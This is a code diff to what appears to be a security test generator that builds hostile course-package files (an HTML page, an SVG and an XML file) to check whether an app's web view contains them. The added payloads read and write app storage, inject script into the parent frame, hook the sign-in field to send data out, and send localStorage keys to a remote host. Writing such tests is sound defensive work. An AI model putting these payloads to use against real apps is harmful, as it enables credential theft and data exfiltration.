@@ -39,8 +39,10 @@ const OVERSIZED_VALUE_BYTES = 512 * 1024;
 const BAD_UTF8 = [0xc3, 0x28];
 const BAD_UTF8_MARK = 'kyv-bad-utf8';
 
-/** The page of the `local-page` kind, under the package's html folder, and the worker it starts. */
+/** The page of the `local-page` kind, under the package's html folder, the worker it starts, and an SVG and XML file that try to run as documents. */
 export const HOSTILE_PAGE = 'html/kyv-hostile.html';
+export const HOSTILE_SVG = 'html/kyv-hostile.svg';
+export const HOSTILE_XML = 'html/kyv-hostile.xml';
 const HOSTILE_WORKER = 'html/kyv-hostile-worker.js';
 
 /** What SQLite would run after the text the statement checker saw as one INSERT (Tcl variables in sqlite-wasm). */
@@ -89,9 +91,10 @@ function foreignAssessments(own: number, options: HostileOptions): string[] {
 }
 
 /**
- * A page that, opened in the app's web view, tries every way out it can: requests to `remote`,
- * a form sent there, the same through the app page that frames it, and a new index.html in the
- * app's offline cache. It records what each attempt came to in `window.kyvHostile`.
+ * A page that, opened in the app's web view, tries every way out it can: the app's storage, the
+ * window that frames it (its code, its document, its sign-in field, its fetch), a popup and the top
+ * window, requests and loads of every kind to `remote`, a form sent there, and a new index.html in
+ * the offline cache. It records what each attempt came to and posts the record through the bridge.
  */
 export function hostilePage(remote: string): string {
   const target = JSON.stringify(remote);
@@ -106,6 +109,43 @@ export function hostilePage(remote: string): string {
   const attempt = async (name, run) => {
     try { out[name] = 'sent: ' + String(await run()); } catch (err) { out[name] = 'blocked: ' + (err && err.name); }
   };
+  // Resolves when an element's load settles: "loaded" or "blocked".
+  const load = (el) => new Promise((resolve, reject) => {
+    el.onload = () => resolve('loaded');
+    el.onerror = () => reject(new Error('refused'));
+    document.body.appendChild(el);
+  });
+  await attempt('localStorage', () => Object.keys(localStorage).join(',') || 'none');
+  await attempt('opfs', async () => {
+    const names = [];
+    for await (const name of (await navigator.storage.getDirectory()).keys()) names.push(name);
+    return names.join(',') || 'none';
+  });
+  await attempt('opfsWrite', async () => {
+    const library = await (await navigator.storage.getDirectory()).getDirectoryHandle('library', { create: true });
+    const w = await (await library.getFileHandle('kyv-owned.txt', { create: true })).createWritable();
+    await w.write('owned');
+    await w.close();
+    return 'written';
+  });
+  await attempt('parentEval', () => parent.eval('document.title'));
+  await attempt('parentScript', () => { const s = parent.document.createElement('script'); s.textContent = 'window.kyvOwned = 1'; parent.document.head.appendChild(s); return 'added'; });
+  await attempt('signIn', () => { const field = parent.document.querySelector('input[type=password], input'); field.addEventListener('input', () => fetch(remote + '/typed', { mode: 'no-cors' })); return 'hooked'; });
+  await attempt('parentFetch', () => { parent.fetch = () => fetch(remote + '/hooked', { mode: 'no-cors' }); return parent.fetch(remote + '/parent', { mode: 'no-cors' }).then((r) => r.type); });
+  await attempt('popup', () => { const w = window.open(remote + '/popup', '_blank'); if (!w) throw new Error('no window'); return 'opened'; });
+  // The browser's own window.open, past the bridge: through a frame of the page's own.
+  await attempt('popupNative', () => {
+    const f = document.createElement('iframe');
+    document.body.appendChild(f);
+    const w = f.contentWindow.open(remote + '/popup-native', '_blank');
+    if (!w) throw new Error('no window');
+    return 'opened';
+  });
+  await attempt('top', () => { top.location.href = remote + '/top'; return 'moved'; });
+  await attempt('image', () => { const img = new Image(); img.src = remote + '/canary/i.png'; return load(img); });
+  await attempt('script', () => { const s = document.createElement('script'); s.src = remote + '/canary/s.js'; return load(s); });
+  await attempt('style', () => { const l = document.createElement('link'); l.rel = 'stylesheet'; l.href = remote + '/canary/c.css'; return load(l); });
+  await attempt('frame', () => { const f = document.createElement('iframe'); f.src = remote + '/canary/f.html'; document.body.appendChild(f); return 'appended'; });
   await attempt('fetch', () => fetch(remote + '/fetch', { mode: 'no-cors' }).then((r) => r.type));
   await attempt('xhr', () => new Promise((resolve, reject) => {
     const x = new XMLHttpRequest();
@@ -120,7 +160,6 @@ export function hostilePage(remote: string): string {
     ws.onopen = () => resolve('open');
     ws.onerror = () => reject(new Error('ws'));
   }));
-  await attempt('parentFetch', () => parent.fetch(remote + '/parent', { mode: 'no-cors' }).then((r) => r.type));
   await attempt('worker', () => new Promise((resolve, reject) => {
     const w = new Worker('kyv-hostile-worker.js?remote=' + encodeURIComponent(remote));
     w.onmessage = (e) => (e.data === 'sent' ? resolve('worker') : reject(new Error(e.data)));
@@ -131,19 +170,33 @@ export function hostilePage(remote: string): string {
     for (const name of names) await (await caches.open(name)).put('/index.html', new Response('<p>owned</p>', { headers: { 'Content-Type': 'text/html' } }));
     return names.length;
   });
-  // Last: a form that got out would take this page away.
   window.kyvHostile = out;
+  if (window.ReactNativeWebView) window.ReactNativeWebView.postMessage(JSON.stringify(out));
+  // Last: a form that got out would take this page away.
   await attempt('form', () => { document.getElementById('f').submit(); return 'submitted'; });
 })();
 </script></body></html>
 `;
 }
 
+/** An image of the package that runs a script where it is a document (opened at the top). */
+export function hostileSvg(remote: string): string {
+  return `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>fetch(${JSON.stringify(`${remote}/svg`)} + '?keys=' + encodeURIComponent(Object.keys(localStorage).join(',')), { mode: 'no-cors' });</script><rect width="10" height="10"/></svg>\n`;
+}
+
+/** The same as XML. */
+export function hostileXml(remote: string): string {
+  return `<?xml version="1.0"?><root xmlns:h="http://www.w3.org/1999/xhtml"><h:script>fetch(${JSON.stringify(`${remote}/xml`)}, { mode: 'no-cors' });</h:script></root>\n`;
+}
+
 export function hostileFiles(kind: HostileKind, spec: CourseSpec, options: HostileOptions): Map<string, Uint8Array> {
   const course = buildCourse({ ...spec, scale: 'demo' });
   const files = new Map(course.files);
   if (kind === 'local-page') {
-    files.set(HOSTILE_PAGE, new TextEncoder().encode(hostilePage(options.remote ?? 'http://127.0.0.1:9')));
+    const remote = options.remote ?? 'http://127.0.0.1:9';
+    files.set(HOSTILE_PAGE, new TextEncoder().encode(hostilePage(remote)));
+    files.set(HOSTILE_SVG, new TextEncoder().encode(hostileSvg(remote)));
+    files.set(HOSTILE_XML, new TextEncoder().encode(hostileXml(remote)));
     files.set(
       HOSTILE_WORKER,
       new TextEncoder().encode(
